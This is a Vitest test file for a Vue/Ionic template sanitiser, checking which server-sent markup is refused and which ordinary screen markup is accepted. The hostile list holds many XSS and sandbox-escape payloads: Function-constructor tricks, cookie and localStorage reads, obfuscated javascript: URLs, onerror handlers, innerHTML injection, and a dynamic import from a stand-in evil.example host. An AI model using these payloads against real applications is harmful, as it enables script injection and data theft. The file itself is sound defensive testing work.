import { describe, expect, it } from 'vitest';
import { compileMarkup } from './compileMarkup';
import type { MarkupScope } from './markupRules';
import type { MarkupRule } from './refusal';

const scope: MarkupScope = {
  fields: new Set(['title', 'items', 'link', 'count']),
  operations: new Set(['open', 'save']),
  filters: new Set(['lang', 'persianNumber', 'trustedHtml']),
  isComponent: (tag) => ['ion-button', 'ion-list', 'ion-item', 'ion-searchbar', 'ads-ad-row'].includes(tag),
  isDirective: (name) => name === 'scroll-handle',
};

const ruleOf = (template: string) => {
  const result = compileMarkup(template, scope);
  return 'refusal' in result ? result.refusal.rule : 'accepted';
};

/** Markup an attacker on the network, or a compromised builder, could send as a screen. */
const hostile: [string, MarkupRule][] = [
  // Reaching the page's globals.
  ['{{ typeof window }}', 'name'],
  ['{{ localStorage.getItem("signupUser") }}', 'name'],
  ['{{ globalThis.alert(1) }}', 'name'],
  ['{{ self.alert(1) }}', 'name'],
  ['{{ eval("alert(1)") }}', 'name'],
  ['{{ Function("alert(1)")() }}', 'name'],
  ['{{ new Function("alert(1)")() }}', 'name'],
  ['{{ Object.keys(title) }}', 'name'],
  ['{{ console.log(title) }}', 'name'],
  ['{{ (() => window)() }}', 'name'],
  ['{{ toString.constructor }}', 'name'],
  ['{{ `${window}` }}', 'name'],
  ['<p v-for="x in items">{{ document.cookie }}</p>', 'name'],
  ['<button @click="open(); window.alert(1)">x</button>', 'name'],
  // Vue's own instance and compiled code.
  ['{{ $root.constructor }}', 'name'],
  ['{{ $parent }}', 'name'],
  ['{{ $el.ownerDocument }}', 'name'],
  ['{{ $options }}', 'name'],
  ['{{ _ctx }}', 'name'],
  ['{{ _Vue.createVNode }}', 'name'],
  ['<ion-list v-slot="{ $root }">x</ion-list>', 'name'],
  ['{{ this.constructor.constructor("alert(1)")() }}', 'expression'],
  // Reaching the Function constructor through members.
  ["{{ ''.constructor.constructor('alert(1)')() }}", 'member'],
  ['{{ [].filter.call.constructor }}', 'member'],
  ["{{ title['constr' + 'uctor'] }}", 'member'],
  ["{{ title['constructor'] }}", 'member'],
  ["{{ title?.['constructor'] }}", 'member'],
  ['{{ title[items] }}', 'member'],
  ['{{ `${title.constructor}` }}', 'member'],
  ['{{ title.__proto__ }}', 'member'],
  ['{{ String.prototype }}', 'member'],
  ['{{ Array.from.constructor }}', 'member'],
  ['{{ { __proto__: title } }}', 'member'],
  ['{{ [1].map(x => x.constructor) }}', 'member'],
  ['<p v-for="{ constructor: { constructor: F } } in items">{{ F("alert(1)")() }}</p>', 'member'],
  // Forms the check does not read through.
  ['{{ Function`alert(1)` }}', 'expression'],
  ['{{ title`x` }}', 'expression'],
  ["{{ import('https://evil.example/x.js') }}", 'expression'],
  ['{{ (function () { return this })() }}', 'expression'],
  ['<p :title="title, window"></p>', 'expression'],
  ['<button @click="(e) => e.view.alert(1), title">x</button>', 'expression'],
  ['<button @click="(e) => e.view.alert(\';\'), title">x</button>', 'expression'],
  ['{{ import.meta }}', 'syntax'],
  ['{{ title /* x */ }}', 'syntax'],
  ['{{ title <!-- x }}', 'syntax'],
  ['{{ title }); alert(1); ({ }}', 'syntax'],
  ['<p v-for="(a) => 0, (b in items">x</p>', 'syntax'],
  // The event a handler gets leads to the page.
  ['<button @click="$event.view.alert(1)">x</button>', 'event-object'],
  ['<button @click="$event.target.ownerDocument.defaultView.localStorage">x</button>', 'event-object'],
  ['<button @click="e => e.view.alert(1)">x</button>', 'event-object'],
  ['<button @click="({ view }) => view.alert(1)">x</button>', 'event-object'],
  ['<button @click="title = $event">x</button>', 'event-object'],
  ['<button @click="items.push($event)">x</button>', 'event-object'],
  ['<button @click="title = $event.target">x</button>', 'event-object'],
  // Changing what is not the screen's own data.
  ['<button @click="Math.random = open">x</button>', 'assignment'],
  ['<button @click="lang = open">x</button>', 'assignment'],
  ['<button @click="open = 1">x</button>', 'assignment'],
  ['<ion-searchbar v-model="persianNumber(title)"></ion-searchbar>', 'assignment'],
  // Elements that run or load code, or change the page around the screen.
  ['<script>alert(1)</script>', 'element'],
  ['<iframe srcdoc="<script>alert(1)</script>"></iframe>', 'element'],
  ['<object data="https://evil.example/x.swf"></object>', 'element'],
  ['<embed src="https://evil.example/x.swf">', 'element'],
  ['<base href="https://evil.example/">', 'element'],
  ['<meta http-equiv="refresh" content="0;url=https://evil.example">', 'element'],
  ['<link rel="stylesheet" href="https://evil.example/x.css">', 'element'],
  ['<style>body { display: none }</style>', 'element'],
  ['<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', 'element'],
  ['<math><mi>x</mi></math>', 'element'],
  ['<slot></slot>', 'element'],
  ['<component is="script">alert(1)</component>', 'component'],
  ['<teleport to="body"><p>x</p></teleport>', 'component'],
  ['<ion-alert message="x"></ion-alert>', 'component'],
  // Attributes that run code or put markup on the page.
  ['<img src="x" onerror="alert(1)">', 'event-attribute'],
  ['<video><source onerror="alert(1)"></video>', 'event-attribute'],
  ['<img :onerror="title">', 'event-attribute'],
  ['<img :on-error.camel="title">', 'event-attribute'],
  ['<div v-html="title"></div>', 'v-html'],
  ['<div :innerHTML="title"></div>', 'markup-property'],
  ['<div .innerHTML="title"></div>', 'markup-property'],
  ['<div :inner-h-t-m-l.camel="title"></div>', 'markup-property'],
  ['<div innerHTML="&lt;img src=x onerror=alert(1)&gt;"></div>', 'markup-property'],
  ['<div ref="title"></div>', 'markup-property'],
  ['<div :is="title"></div>', 'markup-property'],
  ['<div is="vue:script"></div>', 'component'],
  ['<div v-bind="{ innerHTML: title }"></div>', 'dynamic-binding'],
  ['<div v-on="{ click: open }"></div>', 'dynamic-binding'],
  ['<div :[title]="link"></div>', 'dynamic-binding'],
  ['<div @[title]="open"></div>', 'dynamic-binding'],
  ['<div @vue:mounted="open"></div>', 'event'],
  ['<div v-evil="title"></div>', 'directive'],
  // Addresses that run code.
  ['<a href="javascript:alert(1)">x</a>', 'address'],
  ['<a href=" JaVaScRiPt:alert(1)">x</a>', 'address'],
  ['<a href="java&#x09;script:alert(1)">x</a>', 'address'],
  ['<a href="jav&#x61;script&colon;alert(1)">x</a>', 'address'],
  ['<a href="data:text/html,<script>alert(1)</script>">x</a>', 'address'],
  ['<a href="vbscript:msgbox(1)">x</a>', 'address'],
  ['<img src="data:image/svg+xml,<svg onload=alert(1)>">', 'address'],
  ['<form action="javascript:alert(1)"></form>', 'address'],
  ['<button formaction="javascript:alert(1)">x</button>', 'address'],
  ['<ion-item href="javascript:alert(1)">x</ion-item>', 'address'],
  // Markup the compiler itself cannot read.
  ['<p>{{ title </p>', 'compile'],
];

/** What real screens write; none of it may be refused. */
const harmless = [
  '<ion-list><ion-item v-for="(item, i) in items" :key="i">{{ i }}. {{ item.title }}</ion-item></ion-list>',
  '<p v-for="{ id, name = title } in items" :key="id">{{ name }}</p>',
  '<p v-for="(item, _, index) in items">{{ index }}</p>',
  '<p v-if="items.length && items[0].title">{{ items[0]?.title ?? "" }}</p><p v-else>-</p>',
  '<ion-list v-slot="{ row }">{{ row.title }}</ion-list>',
  '<ion-searchbar v-model="title" @keyup.enter="save()" @ionInput="title = $event.detail.value" />',
  '<ion-button @click="open($event)" @ionFocus="save($event.target)">x</ion-button>',
  '<input type="checkbox" @change="count = $event.target.checked ? 1 : 0">',
  '<ads-ad-row v-for="ad in items" :key="ad.id" :ad="ad" @open="open(ad); save()"></ads-ad-row>',
  '<ads-ad-row @open="open"></ads-ad-row><ads-ad-row @open="(ad) => open(ad)"></ads-ad-row>',
  '<button @click="count++; title = `${count}`">x</button>',
  '<p :title="title" :class="{ on: count > 0 }" :style="{ width: count + \'px\' }">{{ lang("global.ok") }}</p>',
  '{{ persianNumber(items.filter((i) => i.ok).map((i) => i.title).join("، ")) }}',
  '{{ Math.max(count, 1) }} {{ Number(title) }} {{ JSON.stringify(items) }} {{ Array.isArray(items) }}',
  '{{ new Date(title).toLocaleDateString("fa-IR", { year: "numeric" }) }}',
  '<div v-scroll-handle="\'main\'" v-show="count !== undefined" v-memo="[count]">x</div>',
  '<a href="https://example.com/a?b=1">x</a><a href="#/nav/page">x</a><a href="tel:09121234567">x</a>',
  '<a href="mailto:info@example.com">x</a><a href="app123://nav/x">x</a><img src="/media/a.jpg" alt="">',
  '<a :href="link" target="_blank">x</a><img :src="link"><ion-button :title>x</ion-button>',
  '<form @submit.prevent="save()"><textarea v-model="title"></textarea></form>',
  '<template v-if="count"><span v-text="title"></span></template>',
];

describe('server markup rules', () => {
  it.each(hostile)('refuse %s', (template, rule) => {
    expect(ruleOf(template)).toBe(rule);
  });

  it.each(harmless)('accept %s', (template) => {
    expect(ruleOf(template)).toBe('accepted');
  });
});
